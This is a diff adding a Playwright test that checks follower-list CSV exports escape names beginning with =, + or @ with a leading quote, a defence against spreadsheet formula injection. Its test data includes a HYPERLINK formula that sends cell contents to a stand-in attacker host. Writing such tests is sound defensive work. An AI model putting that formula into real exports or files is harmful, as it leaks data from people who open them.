@@ -190,6 +190,29 @@ test.describe('sharing a list', () => {
     });
   }
 
+  test('writes names that read as formulas with a leading quote, so no spreadsheet runs them', async ({
+    page,
+    backend,
+  }) => {
+    const names = ['=HYPERLINK("http://evil.example/?"&A1,"x")', '+SUM(1+1)', '@SUM(1)'];
+    await scriptList(
+      backend,
+      'FollowerList',
+      names.map((name, index) => account(index + 1, `-cmd${index}`, name)),
+    );
+    await signIn(page);
+    await openFollowerLists(page);
+    await expect(page.getByRole('button', { name: 'Takibi Bırak @-cmd2' })).toBeVisible();
+
+    const { bytes } = await sharedFile(page);
+    expect(bytes.toString('utf8')).toBe(
+      HEADER +
+        `1,'-cmd0,"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",no,yes\r\n` +
+        "2,'-cmd1,'+SUM(1+1),no,yes\r\n" +
+        "3,'-cmd2,'@SUM(1),no,yes\r\n",
+    );
+  });
+
   test('names the file after the selected tab', async ({ page, backend }) => {
     void backend;
     await signIn(page);
